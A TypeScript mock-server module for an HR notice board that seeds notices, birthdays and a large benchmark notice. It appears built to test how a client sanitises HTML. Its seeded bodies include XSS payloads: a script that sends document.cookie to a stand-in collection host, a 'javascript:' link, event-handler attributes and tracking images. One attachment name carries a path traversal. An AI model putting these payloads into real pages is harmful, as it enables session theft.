/*
 * Serves an employee's notices and the month's birthdays, and seeds the notices. Notices and read
 * marks are kept apart in the shared state, both by employee id, and are joined when a notice is
 * turned into JSON or the unread ones are counted. Seeding runs once on load and again on reset.
 * The notice routes need an employee id that belongs to the caller, while the birthday list needs
 * just a session and follows its employer.
 */
import { authorize, authorizeEmployee, isReply } from '../employees';
import { json, type Router } from '../Router';
import { onReset } from '../state';
import { avisosState as db, type Json, type SeedAviso } from '../avisosState';
import { pdf, png } from './solicitacoes';

const DIA_MS = 24 * 60 * 60 * 1000;

/** An instant `dias` days before now, at 09:30 local time of the stand-in's machine. */
function diasAtras(dias: number, hora = 9, minuto = 30): number {
  // Steps back whole days first, then sets the clock time: diasAtras(2, 14, 0) is 14:00 two days
  // ago. With 0 days the result can lie ahead of now, as when 08:15 is asked for at 07:00.
  const d = new Date(Date.now() - dias * DIA_MS);
  d.setHours(hora, minuto, 0, 0);
  return d.getTime();
}

/**
 * One link of each kind a client has to tell apart: https, http, an address without a scheme,
 * mailto and javascript.
 */
const CORPO_LINKS = [
  '<p>Reunimos os endereços mais procurados do RH:</p>',
  '<ul>',
  '<li><a href="https://rh.exemplo.com.br/beneficios">Portal de benefícios</a></li>',
  '<li><a href="http://intranet.exemplo.com.br/ramais">Lista de ramais (intranet)</a></li>',
  '<li><a href="rh.exemplo.com.br/holerite">Holerite on-line</a></li>',
  '<li><a href="mailto:rh@exemplo.com.br">Fale com o RH por e-mail</a></li>',
  '<li><a href="javascript:alert(document.cookie)">Atualizar cadastro</a></li>',
  '</ul>',
  '<p>Dúvidas? Procure o RH da sua unidade.</p>',
].join('');

/**
 * Ordinary sentences mixed with scripts, inline handlers, a frame, a style sheet and remote
 * images. The last paragraph has its angle brackets escaped, so it is plain text and should still
 * be readable as such.
 */
const CORPO_HOSTIL = [
  '<p onclick="alert(1)" style="color:red">A partir de segunda-feira o <b>registro de ponto</b> terá uma nova tela.</p>',
  '<script>alert("script do aviso");fetch("https://coleta.exemplo.net/?c="+document.cookie)</script>',
  '<img src="https://rastreio.exemplo.net/pixel.gif" onerror="alert(2)">',
  '<iframe src="https://coleta.exemplo.net/quadro"></iframe>',
  '<style>body{background:url(https://rastreio.exemplo.net/fundo.png)}</style>',
  '<svg onload="alert(3)"><circle r="10"/></svg>',
  '<div onmouseover="alert(4)">Em caso de dúvida, fale com o seu gestor.</div>',
  '<p>&lt;script&gt; não é executado: aparece como texto.</p>',
].join('');

/**
 * Covers the structural tags: heading, ordered list and quotation.
 */
const CORPO_ESCALA = [
  '<h2>Escala de plantão</h2>',
  '<p>Confira os plantões de <strong>fim de semana</strong> do mês:</p>',
  '<ol><li>Equipe A: sábados</li><li>Equipe B: domingos</li><li>Equipe C: feriados</li></ol>',
  '<blockquote>Trocas devem ser combinadas com a coordenação.</blockquote>',
].join('');

/** The seed of each employee (by employee id): ana.souza's six notices, three of them unread. */
function seedAvisos(): Map<number, { aviso: Omit<SeedAviso, 'id'>; lido: boolean }[]> {
  // Built anew on each call, so the dates follow the clock at seeding time. Employees without an
  // entry here simply have no notices. Ids are left out because the seeding hands them out in list
  // order.
  return new Map([
    [
      5001,
      [
        {
          lido: false,
          aviso: {
            titulo: 'Campanha de vacinação contra a gripe',
            descricao:
              '<p>A campanha de vacinação acontece no <b>ambulatório do 2º andar</b>, das 8h às 16h.</p>' +
              '<p>Leve um documento com foto. O calendário completo está no anexo.</p>',
            nomeUsuarioCadastro: 'Marcos Teixeira',
            dataPublicacaoMural: diasAtras(0, 8, 15),
            idArquivo: 'arq-101',
            anexo: {
              nomeArquivo: 'Calendário de vacinação.pdf',
              base64: pdf('Calendario de vacinacao - ambulatorio 2o andar'),
              contentType: 'application/pdf',
            },
          },
        },
        {
          lido: false,
          aviso: {
            titulo: 'Links úteis do RH',
            descricao: CORPO_LINKS,
            nomeUsuarioCadastro: 'Juliana Prado',
            dataPublicacaoMural: diasAtras(1),
            idArquivo: null,
            anexo: null,
          },
        },
        {
          lido: false,
          aviso: {
            titulo: 'Novo horário do refeitório',
            descricao: '<p>O refeitório passa a funcionar das <u>11h às 14h30</u>.</p>',
            nomeUsuarioCadastro: 'Juliana Prado',
            dataPublicacaoMural: diasAtras(2, 14, 0),
            idArquivo: null,
            anexo: null,
          },
        },
        {
          lido: true,
          aviso: {
            titulo: 'Atualização do sistema de ponto',
            descricao: CORPO_HOSTIL,
            nomeUsuarioCadastro: 'Equipe de Sistemas',
            dataPublicacaoMural: diasAtras(3),
            idArquivo: null,
            anexo: null,
          },
        },
        {
          lido: true,
          aviso: {
            titulo: 'Confraternização de fim de ano',
            descricao: '<p>Veja a foto do <i>local da festa</i> no anexo.</p>',
            nomeUsuarioCadastro: 'Marcos Teixeira',
            dataPublicacaoMural: diasAtras(4),
            idArquivo: 'arq-102',
            anexo: {
              nomeArquivo: 'fotos/../../confraternização 2024.png',
              base64: png(212, 127, 13, 24),
              contentType: 'application/png',
            },
          },
        },
        {
          lido: true,
          aviso: {
            titulo: 'Escala de plantão',
            descricao: CORPO_ESCALA,
            nomeUsuarioCadastro: 'Coordenação de Enfermagem',
            dataPublicacaoMural: null,
            idArquivo: null,
            anexo: null,
          },
        },
      ],
    ],
    [
      5004,
      [
        {
          lido: false,
          aviso: {
            titulo: 'Uso obrigatório de EPI na obra',
            descricao: '<p>Capacete, botas e óculos são <b>obrigatórios</b> em todas as frentes de obra.</p>',
            nomeUsuarioCadastro: 'Ricardo Fonseca',
            dataPublicacaoMural: diasAtras(1),
            idArquivo: null,
            anexo: null,
          },
        },
        {
          lido: true,
          aviso: {
            titulo: 'Treinamento de segurança',
            descricao: '<p>Inscrições abertas para o treinamento de NR-35.</p>',
            nomeUsuarioCadastro: 'Ricardo Fonseca',
            dataPublicacaoMural: diasAtras(3),
            idArquivo: null,
            anexo: null,
          },
        },
      ],
    ],
    [
      5005,
      [
        {
          lido: false,
          aviso: {
            titulo: 'Novo protocolo de atendimento',
            descricao: '<p>O novo protocolo entra em vigor na próxima semana.</p>',
            nomeUsuarioCadastro: 'Direção Clínica',
            dataPublicacaoMural: diasAtras(2),
            idArquivo: null,
            anexo: null,
          },
        },
      ],
    ],
  ]);
}

/**
 * Empties the shared maps instead of replacing them, so code that holds a reference to one keeps
 * seeing current data.
 */
function seed(): void {
  db.avisos.clear();
  db.lidos.clear();
  // Restarting the counter gives the same ids after every reset: 1001 to 1006 for employee 5001,
  // 1007 and 1008 for 5004, and 1009 for 5005. The next notice added gets 1010.
  db.nextId = 1001;
  for (const [colaboradorId, itens] of seedAvisos()) {
    const lista: SeedAviso[] = [];
    const lidos = new Set<number>();
    // The read flag goes into the employee's set and not into the notice, so of 5001's notices the
    // set holds 1004, 1005 and 1006.
    for (const { aviso, lido } of itens) {
      const id = db.nextId++;
      lista.push({ id, ...aviso });
      if (lido) lidos.add(id);
    }
    db.avisos.set(colaboradorId, lista);
    db.lidos.set(colaboradorId, lidos);
  }
}
// The state module starts with empty maps, so this first call fills them before any route is
// served.
seed();
onReset(seed);

/**
 * The employee id is needed because "lido" depends on the reader; it is looked up at each call, so
 * a notice just marked as read shows it in the next list.
 */
function avisoJson(colaboradorId: number, a: SeedAviso): Json {
  return {
    id: a.id,
    titulo: a.titulo,
    descricao: a.descricao,
    idArquivo: a.idArquivo,
    dataPublicacaoMural: a.dataPublicacaoMural,
    nomeUsuarioCadastro: a.nomeUsuarioCadastro,
    lido: db.lidos.get(colaboradorId)?.has(a.id) ?? false,
    anexo: a.anexo,
  };
}

/** How many of the employee's notices of the week are unread (the dashboard's count). */
export function unreadCountOf(colaboradorId: number | undefined): number {
  // A user without an employee record at the current unit has no notices to count.
  if (colaboradorId === undefined) return 0;
  const lidos = db.lidos.get(colaboradorId) ?? new Set<number>();
  // Counts over the notices and not the read marks, so an id in the set that is no longer listed
  // cannot distort the result. Right after seeding, employee 5001 has 6 notices and 3 marks, which
  // gives 3.
  return (db.avisos.get(colaboradorId) ?? []).filter((a) => !lidos.has(a.id)).length;
}

/** Birthdays of the month by employer id: names, sectors and the days of the month. */
const ANIVERSARIANTES: Record<number, { nome: string; dia: number; setor: string }[]> = {
  201: [
    { nome: 'Pedro Henrique Alves', dia: 3, setor: 'Farmácia Hospitalar' },
    { nome: 'Luciana Ferreira', dia: 5, setor: 'UTI Adulto' },
    {
      nome: 'Roberta Cavalcanti de Albuquerque Nascimento',
      dia: 18,
      setor: 'Centro Cirúrgico e Central de Material Esterilizado',
    },
    { nome: 'Tiago Monteiro', dia: 31, setor: 'Recepção' },
  ],
  203: [
    { nome: 'Sérgio Batista', dia: 9, setor: 'Obras' },
    { nome: 'Patrícia Gomes', dia: 21, setor: 'Almoxarifado' },
    { nome: 'Anderson Luz', dia: 28, setor: 'Engenharia' },
  ],
  204: [
    { nome: 'Helena Duarte', dia: 12, setor: 'Recepção' },
    { nome: 'Márcio Tavares', dia: 25, setor: 'Enfermagem' },
  ],
  206: [{ nome: 'José Carlos Pinto', dia: 14, setor: 'Frota' }],
};

/** The birthdays of this month at an employer: a day past the month's end moves to its last day. */
export function aniversariantesDe(clienteId: number | undefined, hoje = new Date()): Json[] {
  // Day 0 of the next month is the last day of this one. In April 2024 that is 30, so an entry
  // with day 31 is given as 30; in December the month index 12 rolls over to January and still
  // yields 31.
  const ultimoDia = new Date(hoje.getFullYear(), hoje.getMonth() + 1, 0).getDate();
  // A missing employer, or one without an entry, gives an empty list and no error.
  return (clienteId === undefined ? [] : (ANIVERSARIANTES[clienteId] ?? [])).map((a) => ({
    nome: a.nome,
    diaNascimento: Math.min(a.dia, ultimoDia),
    setor: a.setor,
  }));
}

/** A notice whose body is about 200 KB of HTML, for the bench (already read). */
export function seedAvisoGrande(colaboradorId = 5001): number {
  const paragrafo =
    '<p>Parágrafo do <b>regulamento interno</b> com <i>itálico</i>, <u>sublinhado</u> e um ' +
    '<a href="https://rh.exemplo.com.br/regulamento">link para o regulamento</a>. ' +
    'Texto corrido para dar volume ao corpo do aviso, como num documento longo.</p>';
  // Rounding the repeat count up makes the body at least 200,000 characters long.
  const corpo = `<h1>Regulamento interno</h1>${paragrafo.repeat(Math.ceil(200_000 / paragrafo.length))}`;
  const id = db.nextId++;
  const lista = db.avisos.get(colaboradorId) ?? [];
  // Goes to the front because the list order is the order the board shows. Each call adds another
  // notice under a new id.
  lista.unshift({
    id,
    titulo: 'Regulamento interno completo',
    descricao: corpo,
    nomeUsuarioCadastro: 'Departamento Pessoal',
    dataPublicacaoMural: diasAtras(0, 7, 0),
    idArquivo: null,
    anexo: null,
  });
  // Needed when the employee had no list yet: the fallback array above is not in the map until it
  // is stored here.
  db.avisos.set(colaboradorId, lista);
  const lidos = db.lidos.get(colaboradorId) ?? new Set<number>();
  // Marking it as read keeps the unread count, and so the dashboard's number, unchanged.
  lidos.add(id);
  db.lidos.set(colaboradorId, lidos);
  return id;
}

/** GET /api/avisos, PATCH /api/avisos/:id?lido=true, GET /api/avisos/aniversariantes. */
export function registerAvisos(router: Router): void {
  // An employee without notices gets an empty array with 200, not a 404.
  router.on('GET', '/api/avisos', (req) => {
    const auth = authorizeEmployee(req);
    if (isReply(auth)) return auth;
    return json(
      200,
      (db.avisos.get(auth.colaboradorId) ?? []).map((a) => avisoJson(auth.colaboradorId, a)),
    );
  });

  // Asks for a session but no employee id, so a user without an employee record can call it too.
  // It cannot collide with the ":id" route, which is registered for PATCH.
  router.on('GET', '/api/avisos/aniversariantes', (req) => {
    const auth = authorize(req);
    if (isReply(auth)) return auth;
    return json(200, aniversariantesDe(auth.session.clienteId));
  });

  // The checks run in a fixed order: 401 or 403 for the caller, then 400 for the parameter, then
  // 404 for the notice. The notice is searched in the caller's own list, so employee 5004 asking
  // for 1001 gets a 404.
  router.on('PATCH', '/api/avisos/:id', (req) => {
    const auth = authorizeEmployee(req);
    if (isReply(auth)) return auth;
    if (req.query.get('lido') !== 'true') return json(400, { message: 'Parâmetro lido inválido.' });
    const id = Number(req.params.id);
    const aviso = (db.avisos.get(auth.colaboradorId) ?? []).find((a) => a.id === id);
    // An id such as "abc" becomes NaN, which equals no notice, and ends here as well.
    if (!Number.isInteger(id) || !aviso) return json(404, { message: 'Aviso não encontrado.' });
    const lidos = db.lidos.get(auth.colaboradorId) ?? new Set<number>();
    // A set makes repeats harmless: marking the same notice twice leaves one entry and answers 201
    // both times.
    lidos.add(id);
    db.lidos.set(auth.colaboradorId, lidos);
    return { status: 201 };
  });

  // The "/__standin" prefix keeps this call out of the recorded requests and away from armed
  // faults. The returned id lets the caller find the new notice.
  router.on('POST', '/__standin/avisos/grande', () => json(200, { id: seedAvisoGrande() }));
}
